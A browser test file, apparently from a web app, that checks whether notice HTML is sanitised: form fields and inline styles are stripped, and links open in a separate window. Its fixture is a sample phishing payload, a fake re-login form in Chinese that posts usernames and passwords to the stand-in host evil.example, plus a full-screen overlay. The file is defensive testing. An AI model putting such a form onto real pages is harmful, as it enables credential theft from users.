// What a notice's HTML may do on the page: show text, pictures and links, and nothing that could pass for
// the app itself or take its window away.
import { afterEach, expect, it } from 'vitest'
import { ACCOUNTS } from '../../server/accounts'
import type { AppSession } from '../harness'
import { DETAIL, listShown, noticeRows, WAIT, waitForHash } from './helpers'

let session: AppSession | undefined
afterEach(async () => {
  await session?.close()
  session = undefined
})

const PHISHING = [
  '<p>账户安全升级</p>',
  '<form action="https://evil.example/collect" method="post"><input name="user" placeholder="账号"><input type="password" name="pwd" placeholder="密码"><button type="submit">重新登录</button></form>',
  '<div id="layer" style="position:fixed;inset:0;z-index:99999;background:#fff">请重新登录</div>',
  '<a id="away" href="/no-such-page" target="_self">查看详情</a>',
].join('')

it('drops form controls and inline styles from a notice, and opens its links outside the app’s window', async () => {
  session = await listShown('main')
  const { page, context } = session
  const notice = session.server.db.notices.find((n) => n.F_UserId === ACCOUNTS.main.userId)!
  session.server.db.articles.find((a) => a.ArticleId === notice.ArticleId)!.Content = PHISHING
  await noticeRows(page).first().click()
  await waitForHash(page, DETAIL)
  await page.getByText('账户安全升级').waitFor(WAIT)
  const seen = await page.evaluate(() => {
    const box = document.querySelector('[data-testid="notice-detail"]')!
    const link = box.querySelector('a')
    return {
      controls: box.querySelectorAll('form, input, button, select, textarea').length,
      styled: box.querySelectorAll('[style]').length,
      layerText: box.querySelector('#layer')?.textContent ?? null,
      link: link && { target: link.getAttribute('target'), rel: link.getAttribute('rel') },
    }
  })
  expect(seen).toEqual({ controls: 0, styled: 0, layerText: '请重新登录', link: { target: '_blank', rel: 'noopener noreferrer' } })

  // The link opens a window of its own; the app stays where it was.
  const opened = context.waitForEvent('page')
  await page.getByText('查看详情').click()
  const popup = await opened
  expect(await popup.evaluate(() => window.opener)).toBeNull()
  await popup.close()
  await waitForHash(page, DETAIL)
  await page.getByText('账户安全升级').waitFor(WAIT)
})
